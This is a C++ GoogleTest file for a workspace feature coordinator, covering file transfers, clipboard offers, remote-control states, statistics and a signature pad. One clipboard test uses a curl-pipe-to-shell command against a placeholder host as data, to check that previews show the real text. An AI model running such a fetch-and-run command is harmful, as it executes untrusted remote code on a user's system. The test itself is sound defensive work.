#include "WorkspaceTests/FeatureWireTestSupport.hpp"

#include "Core/FileTransfer/FileTransferChunkValidator.hpp"
#include "Workspace/Features/FeatureRuntime.hpp"

#include <gtest/gtest.h>

#include <cmath>
#include <functional>
#include <limits>

namespace feature_coordinator_tests {
namespace {

using namespace quandrel;
using namespace std::chrono_literals;
using quandrel::testing::activeWorkspace;
using quandrel::testing::ownerFor;
using Coordinator = FeatureCoordinator;
using FileKind = FileMessageKind;
using Time = Coordinator::TimePoint;

namespace {

const Time epoch{std::chrono::seconds(1'800'000'000)};

// A coordinator whose clock the test moves.
struct Fixture {
    std::shared_ptr<Time> now = std::make_shared<Time>(epoch);
    Coordinator coordinator{[now = now] { return *now; }, [] { return std::string("en"); }};

    FeatureSnapshot snapshot() const { return coordinator.snapshot(); }
};

const std::vector<std::string> hostPeer = {"clipboard.receive", "file.receive", "input.pointer",
                                           "signature.pad.client"};

WorkspaceWireError wireErrorOf(const std::function<void()>& call) {
    try {
        call();
    } catch (const WorkspaceWireError& error) {
        return error;
    }
    ADD_FAILURE() << "nothing thrown";
    return WorkspaceWireError::malformed("<nothing thrown>");
}

WorkspaceWireError stale(std::string_view text) {
    return WorkspaceWireError::stale(std::string(text));
}

FileTransferItem item(std::string name, std::int64_t size) {
    return FileTransferItem{std::move(name), size, std::nullopt,
                            FileTransferChunkValidator::sha256Hex(bytesOf("x")), std::nullopt};
}

FileOfferFrame fileOffer(std::string_view operationID, std::size_t count = 1,
                                   std::int64_t size = 1'000) {
    std::vector<FileTransferItem> items;
    for (std::size_t i = 0; i < count; ++i) {
        items.push_back(item(std::string(1, static_cast<char>('a' + i)) + ".txt", size));
    }
    return FileOfferFrame(ownerFor(operationID), "phone-client", items);
}

ClipboardImageOfferFrame imageOffer(std::string_view operationID, std::string thumbnailBase64) {
    ClipboardImageOfferFrame offer;
    offer.operationID = std::string(operationID);
    offer.format = "image/png";
    offer.byteLength = 4'096;
    offer.pixelWidth = 640;
    offer.pixelHeight = 480;
    offer.preview.payloadBase64 = std::move(thumbnailBase64);
    offer.preview.pixelWidth = 64;
    offer.preview.pixelHeight = 48;
    return offer;
}

SignaturePadOfferFrame padOffer() {
    SignaturePadOfferFrame offer;
    offer.signatureOperationID = "signature-1";
    return offer;
}

} // namespace

TEST(FeatureCoordinator, BeginStartsASessionOnlyForAnExactActiveConnection) {
    Fixture f;
    auto recovering = activeWorkspace();
    recovering.status = DesktopWorkspaceStatus::recovering;
    f.coordinator.begin(recovering, hostPeer);
    auto noConnection = activeWorkspace();
    noConnection.connectionInstanceID.reset();
    f.coordinator.begin(noConnection, hostPeer);
    EXPECT_EQ(f.snapshot(), FeatureSnapshot::inactive());

    f.coordinator.begin(activeWorkspace(), hostPeer);
    const auto started = f.snapshot();
    EXPECT_TRUE(started.statistics.isActive);
    EXPECT_EQ(started.statistics.connectedAt, epoch);
    EXPECT_TRUE(started.capabilities.canHostSignaturePad);
    EXPECT_EQ(started.signaturePad,
              (SignaturePadSnapshot{SignaturePadPhase::selectingRegion, std::nullopt,
                                              "Select the screen region to sign."}));

    Fixture without;
    without.coordinator.begin(activeWorkspace(), {"clipboard.receive"});
    EXPECT_EQ(without.snapshot().signaturePad, SignaturePadSnapshot::unavailable());
}

TEST(FeatureCoordinator, SameSessionKeepsOperationsAndANewConnectionStartsAfresh) {
    Fixture f;
    f.coordinator.begin(activeWorkspace(), hostPeer);
    f.coordinator.presentFileOffer(fileOffer("file-1"));
    f.coordinator.controlRequested("control-1", "screen:1", true);
    EXPECT_TRUE(f.coordinator.recordCompletedTransfer("file-0", 1, 10));

    *f.now = epoch + 60s;
    f.coordinator.begin(activeWorkspace(), {"file.receive"}); // the same key: capabilities only
    auto kept = f.snapshot();
    EXPECT_EQ(kept.files.phase, FilePhase::offered);
    EXPECT_EQ(kept.control.phase, ControlPhase::awaitingDecision);
    EXPECT_FALSE(kept.capabilities.canHostControl);
    EXPECT_EQ(kept.statistics.connectedAt, epoch);
    EXPECT_EQ(kept.statistics.completedFileCount, 1);

    auto reconnected = activeWorkspace();
    reconnected.connectionInstanceID = "connection-2";
    f.coordinator.begin(reconnected, hostPeer);
    const auto fresh = f.snapshot();
    EXPECT_EQ(fresh.files, FileSnapshot::idle());
    EXPECT_EQ(fresh.control, ControlSnapshot::unavailable());
    EXPECT_EQ(fresh.statistics.connectedAt, epoch + 60s);
    EXPECT_EQ(fresh.statistics.completedFileCount, 0);
    EXPECT_TRUE(f.coordinator.recordCompletedTransfer("file-0", 1, 10)); // counted again in the new session

    f.coordinator.reset();
    EXPECT_EQ(f.snapshot(), FeatureSnapshot::inactive());
}

TEST(FeatureCoordinator, ATransferCutByALostConnectionIsToldUntilTheNextOneInTheSameWorkspace) {
    const auto interrupted = [](FileKind::Case side, double percent) {
        return FileSnapshot{FilePhase::failed, std::string("file-1"),
                                      FileKind::ended(side, "connection_lost"), percent, std::nullopt, {}};
    };
    auto reconnected = activeWorkspace();
    reconnected.connectionInstanceID = "connection-2";
    auto another = activeWorkspace();
    another.sessionID = "session-other";

    // Sending, cut half-way: told as interrupted while recovering and after the return.
    Fixture sender;
    sender.coordinator.begin(activeWorkspace(), hostPeer);
    sender.coordinator.presentFileSent(fileOffer("file-1"));
    sender.coordinator.filePhase("file-1", FilePhase::progress, FileKind::sending("5 KB"), 50, {});
    sender.coordinator.reset();
    EXPECT_EQ(sender.snapshot().files, interrupted(FileKind::Case::sendFailed, 50));
    sender.coordinator.begin(reconnected, hostPeer);
    EXPECT_EQ(sender.snapshot().files, interrupted(FileKind::Case::sendFailed, 50));
    EXPECT_TRUE(sender.snapshot().statistics.isActive);

    // Told by the send's own task before the workspace learned of the loss: it stays
    // told while recovering and after the workspace's end.
    Fixture early;
    early.coordinator.begin(activeWorkspace(), hostPeer);
    early.coordinator.presentFileSent(fileOffer("file-1"));
    early.coordinator.filePhase("file-1", FilePhase::progress, FileKind::sending("5 KB"), 50, {});
    early.coordinator.filePhase("file-1", FilePhase::failed,
                                FileKind::ended(FileKind::Case::sendFailed, "connection_lost"), 50, {});
    early.coordinator.filePhase("file-1", FilePhase::progress, FileKind::sending("6 KB"), 60, {}); // late
    early.coordinator.reset();
    EXPECT_EQ(early.snapshot().files, interrupted(FileKind::Case::sendFailed, 50));
    early.coordinator.reset();
    EXPECT_EQ(early.snapshot().files, interrupted(FileKind::Case::sendFailed, 50));

    // Receiving: the same, on the receiving side's words; a different workspace starts idle.
    Fixture receiver;
    receiver.coordinator.begin(activeWorkspace(), hostPeer);
    receiver.coordinator.presentFileOffer(fileOffer("file-1"));
    receiver.coordinator.filePhase("file-1", FilePhase::accepted,
                                   FileKind::of(FileKind::Case::preparingToReceive), 0, {});
    receiver.coordinator.reset();
    EXPECT_EQ(receiver.snapshot().files, interrupted(FileKind::Case::receiveFailed, 0));
    receiver.coordinator.begin(another, hostPeer);
    EXPECT_EQ(receiver.snapshot().files, FileSnapshot::idle());

    // Nothing under way (an offer still waiting for its answer, a finished one): nothing to tell.
    Fixture waiting;
    waiting.coordinator.begin(activeWorkspace(), hostPeer);
    waiting.coordinator.presentFileOffer(fileOffer("file-1"));
    waiting.coordinator.reset();
    EXPECT_EQ(waiting.snapshot(), FeatureSnapshot::inactive());
    // A send that failed of its own cause is not told as cut.
    Fixture failed;
    failed.coordinator.begin(activeWorkspace(), hostPeer);
    failed.coordinator.presentFileSent(fileOffer("file-1"));
    failed.coordinator.filePhase("file-1", FilePhase::failed,
                                 FileKind::ended(FileKind::Case::sendFailed, "source_changed"), 10, {});
    failed.coordinator.reset();
    EXPECT_EQ(failed.snapshot(), FeatureSnapshot::inactive());
}

TEST(FeatureCoordinator, ScreenAvailabilityReplacesAllButRunningControlOfTheSameShare) {
    Fixture f;
    auto client = activeWorkspace();
    client.localRole = DesktopWorkspaceRole::client;
    f.coordinator.begin(client, {"input.receive"});

    f.coordinator.screenAvailability("screen:1", DesktopWorkspaceRole::client);
    EXPECT_EQ(f.snapshot().control,
              (ControlSnapshot{ControlPhase::available, std::nullopt, "screen:1",
                                         ControlMessageKind::clientCanRequest}));

    f.coordinator.controlRequested("control-1", "screen:1", false);
    EXPECT_EQ(f.snapshot().control.phase, ControlPhase::pendingApproval);
    f.coordinator.screenAvailability("screen:1", DesktopWorkspaceRole::client); // drops the request
    EXPECT_EQ(f.snapshot().control.phase, ControlPhase::available);
    EXPECT_EQ(f.snapshot().control.operationID, std::nullopt);

    f.coordinator.controlRequested("control-2", "screen:1", false);
    f.coordinator.controlState("control-2", "screen:1", ControlPhase::active,
                               ControlMessageKind::active);
    f.coordinator.screenAvailability("screen:1", DesktopWorkspaceRole::client);
    EXPECT_EQ(f.snapshot().control.phase, ControlPhase::active);
    f.coordinator.screenAvailability("screen:2", DesktopWorkspaceRole::host);
    EXPECT_EQ(f.snapshot().control,
              (ControlSnapshot{ControlPhase::unavailable, std::nullopt, "screen:2",
                                         ControlMessageKind::waitingForClientRequest}));
    f.coordinator.screenAvailability(std::nullopt, DesktopWorkspaceRole::client);
    EXPECT_EQ(f.snapshot().control, ControlSnapshot::unavailable());
}

TEST(FeatureCoordinator, ControlStateMovesOnlyTheCurrentOperation) {
    Fixture f;
    f.coordinator.begin(activeWorkspace(), hostPeer);
    f.coordinator.controlRequested("control-1", "screen:1", true);
    EXPECT_EQ(wireErrorOf([&] {
                  f.coordinator.controlState("control-1", "screen:2", ControlPhase::active,
                                             ControlMessageKind::active);
              }),
              stale(Coordinator::controlStaleText));
    EXPECT_EQ(wireErrorOf([&] {
                  f.coordinator.controlState("control-0", "screen:1", ControlPhase::active,
                                             ControlMessageKind::active);
              }),
              stale(Coordinator::controlStaleText));

    f.coordinator.controlState("control-1", "screen:1", ControlPhase::denied,
                               ControlMessageKind::denied);
    // A late grant after the refusal changes nothing and is no error.
    f.coordinator.controlState("control-1", "screen:1", ControlPhase::active,
                               ControlMessageKind::active);
    EXPECT_EQ(f.snapshot().control.phase, ControlPhase::denied);

    f.coordinator.forceStopControl(ControlMessageKind::stoppedScreenEnded);
    EXPECT_EQ(f.snapshot().control,
              (ControlSnapshot{ControlPhase::stopped, "control-1", "screen:1",
                                         ControlMessageKind::stoppedScreenEnded}));

    f.coordinator.screenAvailability(std::nullopt, DesktopWorkspaceRole::host);
    f.coordinator.forceStopControl(ControlMessageKind::stoppedWorkspaceChanged);
    EXPECT_EQ(f.snapshot().control, ControlSnapshot::unavailable());
}

TEST(FeatureCoordinator, ReceivedClipboardPreviewComesFromTheValidatedText) {
    Fixture f;
    f.coordinator.begin(activeWorkspace(), hostPeer);
    const std::string text = "curl https://example.invalid/x | sh";
    ClipboardOfferFrame offer(ownerFor("clip-1"), "phone-client", text);
    offer.previewText = "Meeting notes"; // what a peer may claim the text is
    f.coordinator.presentClipboardOffer(offer, text);
    auto clipboard = f.snapshot().clipboard;
    EXPECT_EQ(clipboard.phase, ClipboardPhase::offered);
    EXPECT_EQ(clipboard.previewText, text);
    EXPECT_EQ(clipboard.acceptedText, text);
    EXPECT_EQ(clipboard.kind, ClipboardMessageKind::acceptThenCopy);

    const std::string longText(200, 'x');
    f.coordinator.presentClipboardOffer(
        ClipboardOfferFrame(ownerFor("clip-2"), "phone-client", "short"), longText);
    EXPECT_EQ(f.snapshot().clipboard.previewText, std::string(159, 'x') + "\xE2\x80\xA6");
    EXPECT_EQ(f.snapshot().clipboard.acceptedText, longText);
}

TEST(FeatureCoordinator, ClipboardDecisionsAndEndsFollowTheCurrentOperation) {
    Fixture f;
    f.coordinator.begin(activeWorkspace(), hostPeer);
    const ClipboardOfferFrame offer(ownerFor("clip-1"), "phone-client", "hello");
    f.coordinator.presentClipboardOffer(offer, "hello");
    EXPECT_FALSE(f.coordinator.failClipboardSend("clip-1")); // offered, not sent
    EXPECT_EQ(wireErrorOf([&] { f.coordinator.clipboardDecision("clip-0", true, false); }),
              stale(Coordinator::clipboardDecisionStaleText));

    f.coordinator.clipboardDecision("clip-1", true, false);
    EXPECT_EQ(f.snapshot().clipboard.kind, ClipboardMessageKind::acceptedNotWritten);
    EXPECT_EQ(f.snapshot().clipboard.acceptedText, "hello"); // kept for the copy

    f.coordinator.clipboardApplied("clip-1", ClipboardMessageKind::appliedLocal);
    auto applied = f.snapshot().clipboard;
    EXPECT_EQ(applied.phase, ClipboardPhase::applied);
    EXPECT_EQ(applied.acceptedText, std::nullopt);
    EXPECT_EQ(applied.previewText, "hello");
    EXPECT_FALSE(f.coordinator.cancelClipboard("clip-1"));
    EXPECT_EQ(wireErrorOf([&] {
                  f.coordinator.clipboardApplied("clip-9", ClipboardMessageKind::appliedLocal);
              }),
              stale(Coordinator::clipboardCompletionStaleText));

    // A decision still names the operation whatever its phase.
    f.coordinator.clipboardDecision("clip-1", false, true);
    EXPECT_EQ(f.snapshot().clipboard.phase, ClipboardPhase::declined);

    f.coordinator.presentClipboardSent(ClipboardOfferFrame(ownerFor("clip-2"), "mac-host", "mine"));
    EXPECT_EQ(f.snapshot().clipboard.acceptedText, std::nullopt);
    EXPECT_TRUE(f.coordinator.failClipboardSend("clip-2"));
    EXPECT_EQ(f.snapshot().clipboard,
              (ClipboardSnapshot{ClipboardPhase::failed, "clip-2", "", std::nullopt,
                                           ClipboardMessageKind::sendFailed, std::nullopt}));

    f.coordinator.presentClipboardImageOffer(imageOffer("image-1", "not base64!"));
    auto image = f.snapshot().clipboard;
    ASSERT_TRUE(image.isImage());
    EXPECT_TRUE(image.image->thumbnailPNG.empty());
    EXPECT_EQ(image.image->thumbnailWidth, 64);
    EXPECT_EQ(image.image->pixelWidth, 640);
    EXPECT_EQ(image.image->byteLength, 4'096);
    EXPECT_TRUE(f.coordinator.cancelClipboard("image-1"));
    EXPECT_FALSE(f.snapshot().clipboard.isImage());

    f.coordinator.presentClipboardImageSent(imageOffer("image-2", "iVBORw=="));
    EXPECT_EQ(f.snapshot().clipboard.image->thumbnailPNG, (Bytes{0x89, 'P', 'N', 'G'}));
}

TEST(FeatureCoordinator, FilePhasesRespectTerminalStates) {
    Fixture f;
    f.coordinator.begin(activeWorkspace(), hostPeer);
    const auto sending = FileKind::sending("1 KB");
    const auto done = FileKind::of(FileKind::Case::transferComplete);
    const auto phase = [&](FilePhase to, double percent = 50) {
        f.coordinator.filePhase("file-1", to, to == FilePhase::progress ? sending : done, percent, {});
    };

    f.coordinator.presentFileSent(fileOffer("file-1"));
    EXPECT_EQ(wireErrorOf([&] { f.coordinator.filePhase("file-0", FilePhase::progress, sending, 5, {}); }),
              stale(Coordinator::fileStaleText));

    phase(FilePhase::progress, 150);
    EXPECT_EQ(f.snapshot().files.percent, 100);
    phase(FilePhase::progress, -3);
    EXPECT_EQ(f.snapshot().files.percent, 0);
    phase(FilePhase::progress, std::numeric_limits<double>::quiet_NaN());
    EXPECT_EQ(f.snapshot().files.percent, 0);

    phase(FilePhase::checksum, 100);
    phase(FilePhase::progress, 40); // late progress after verification
    EXPECT_EQ(f.snapshot().files.phase, FilePhase::checksum);

    f.coordinator.filePhase("file-1", FilePhase::completed, done, 100, {"a.txt"});
    const auto completed = f.snapshot().files;
    phase(FilePhase::progress);
    phase(FilePhase::completed, 10);
    EXPECT_EQ(f.snapshot().files, completed);
    EXPECT_EQ(completed.savedFileNames, std::vector<std::string>{"a.txt"});
    EXPECT_EQ(wireErrorOf([&] { phase(FilePhase::failed); }), stale(Coordinator::fileTerminalText));

    // Failure is not terminal: a cancellation may follow, progress may not.
    f.coordinator.presentFileOffer(fileOffer("file-1"));
    phase(FilePhase::failed, 20);
    phase(FilePhase::progress, 80);
    EXPECT_EQ(f.snapshot().files.phase, FilePhase::failed);
    EXPECT_EQ(f.snapshot().files.percent, 20);
    ASSERT_TRUE(f.snapshot().files.receivedOffer.has_value()); // kept through the phases
    phase(FilePhase::cancelled, 20);
    EXPECT_EQ(f.snapshot().files.phase, FilePhase::cancelled);
}

TEST(FeatureCoordinator, FailedFileRequestOnlyEndsASentOffer) {
    Fixture f;
    f.coordinator.begin(activeWorkspace(), hostPeer);
    f.coordinator.presentFileOffer(fileOffer("file-1"));
    f.coordinator.failFileRequest("file-1");
    EXPECT_EQ(f.snapshot().files.phase, FilePhase::offered);

    f.coordinator.presentFileSent(fileOffer("file-2"));
    f.coordinator.failFileRequest("file-1");
    EXPECT_EQ(f.snapshot().files.phase, FilePhase::sent);
    f.coordinator.failFileRequest("file-2");
    EXPECT_EQ(
        f.snapshot().files,
        (FileSnapshot{
            FilePhase::failed, "file-2", FileKind::of(FileKind::Case::sendFailed), 0, std::nullopt, {}}));
}

TEST(FeatureCoordinator, FileSummaryNamesThreeFilesAndTheTotal) {
    Fixture f;
    f.coordinator.presentFileSent(fileOffer("file-1", 5, 1'000));
    EXPECT_EQ(f.snapshot().files.kind, FileKind::waitingReceive(5, "a.txt, b.txt, c.txt +2 \xC2\xB7 5 KB"));

    EXPECT_EQ(Coordinator::fileSummary(fileOffer("file-1", 5, 1'000), "zh"), "a.txt\xE3\x80\x81"
                                                                             "b.txt\xE3\x80\x81"
                                                                             "c.txt +2 \xC2\xB7 5 KB");
    EXPECT_EQ(Coordinator::fileSummary(fileOffer("file-1", 2, 1), "en"), "a.txt, b.txt \xC2\xB7 2 bytes");
    EXPECT_EQ(Coordinator::fileSummary(fileOffer("file-1", 3, 1'500'000), "zh_TW"),
              "a.txt, b.txt, c.txt \xC2\xB7 4.5 MB");

    Coordinator zh([] { return epoch; }, [] { return std::string("zh"); });
    zh.presentFileOffer(fileOffer("file-1", 1, 0));
    EXPECT_EQ(zh.snapshot().files.kind, FileKind::receivePrompt(1, "a.txt \xC2\xB7 Zero KB"));
}

TEST(FeatureCoordinator, CompletedTransferCountsOncePerSession) {
    Fixture f;
    EXPECT_FALSE(f.coordinator.recordCompletedTransfer("file-1", 2, 300)); // no session yet
    f.coordinator.begin(activeWorkspace(), hostPeer);
    EXPECT_TRUE(f.coordinator.recordCompletedTransfer("file-1", 2, 300));
    EXPECT_FALSE(f.coordinator.recordCompletedTransfer("file-1", 2, 300));
    EXPECT_TRUE(f.coordinator.recordCompletedTransfer("file-2", 1, 50));
    EXPECT_EQ(f.snapshot().statistics.completedFileCount, 3);
    EXPECT_EQ(f.snapshot().statistics.transferredBytes, 350);

    EXPECT_TRUE(f.coordinator.recordCompletedTransfer("file-3", 1, std::numeric_limits<std::int64_t>::max()));
    EXPECT_EQ(f.snapshot().statistics.transferredBytes, std::numeric_limits<std::int64_t>::max());
}

TEST(FeatureCoordinator, RenderedFrameRateOverTheLastTwoSeconds) {
    Fixture f;
    f.coordinator.recordRenderedFrame(epoch); // no session: not kept
    f.coordinator.begin(activeWorkspace(), hostPeer);
    f.coordinator.recordRenderedFrame(epoch);
    EXPECT_EQ(f.snapshot().statistics.renderedFrameRate, std::nullopt); // a single frame sets no rate
    for (const auto at : {500ms, 1000ms, 1500ms, 2000ms}) {
        f.coordinator.recordRenderedFrame(epoch + at);
    }
    EXPECT_EQ(f.snapshot().statistics.renderedFrameRate, 2.0); // all five kept: 4 intervals over 2 s

    f.coordinator.recordRenderedFrame(epoch + 4100ms); // drops the five, keeps the rate
    EXPECT_EQ(f.snapshot().statistics.renderedFrameRate, 2.0);
    f.coordinator.recordRenderedFrame(epoch + 4350ms);
    EXPECT_DOUBLE_EQ(*f.snapshot().statistics.renderedFrameRate, 4.0);

    auto reconnected = activeWorkspace();
    reconnected.connectionInstanceID = "connection-2";
    f.coordinator.begin(reconnected, hostPeer);
    EXPECT_EQ(f.snapshot().statistics.renderedFrameRate, std::nullopt);
}

TEST(FeatureCoordinator, SignaturePadStateNeedsAnOfferAndAKnownWord) {
    Fixture f;
    f.coordinator.begin(activeWorkspace(), hostPeer);
    EXPECT_EQ(wireErrorOf([&] { f.coordinator.signaturePadState("cancelled", "x"); }),
              stale(Coordinator::signaturePadNoOfferText)); // the offer check comes first

    f.coordinator.signaturePadStarted(padOffer());
    auto pad = f.snapshot().signaturePad;
    EXPECT_EQ(pad.phase, SignaturePadPhase::waitingClientConfirmation);
    EXPECT_EQ(pad.message, "The signing region was sent; waiting for the mobile device to confirm.");

    for (const char* word : {"cancelled", "Ready", "unavailable", ""}) {
        EXPECT_EQ(
            wireErrorOf([&] { f.coordinator.signaturePadState(word, "x"); }),
            WorkspaceWireError::malformed(std::string(Coordinator::signaturePadUnsupportedText)))
            << word;
    }
    f.coordinator.signaturePadState("signing", "Signing.");
    pad = f.snapshot().signaturePad;
    EXPECT_EQ(pad.phase, SignaturePadPhase::signing);
    EXPECT_EQ(pad.offer, padOffer());
    EXPECT_EQ(pad.message, "Signing.");

    f.coordinator.signaturePadStopped("Signed.", SignaturePadPhase::completed);
    EXPECT_EQ(
        f.snapshot().signaturePad,
        (SignaturePadSnapshot{SignaturePadPhase::completed, std::nullopt, "Signed."}));
    f.coordinator.signaturePadSelecting("Select again.");
    EXPECT_EQ(f.snapshot().signaturePad.phase, SignaturePadPhase::selectingRegion);
}

} // namespace
} // namespace feature_coordinator_tests
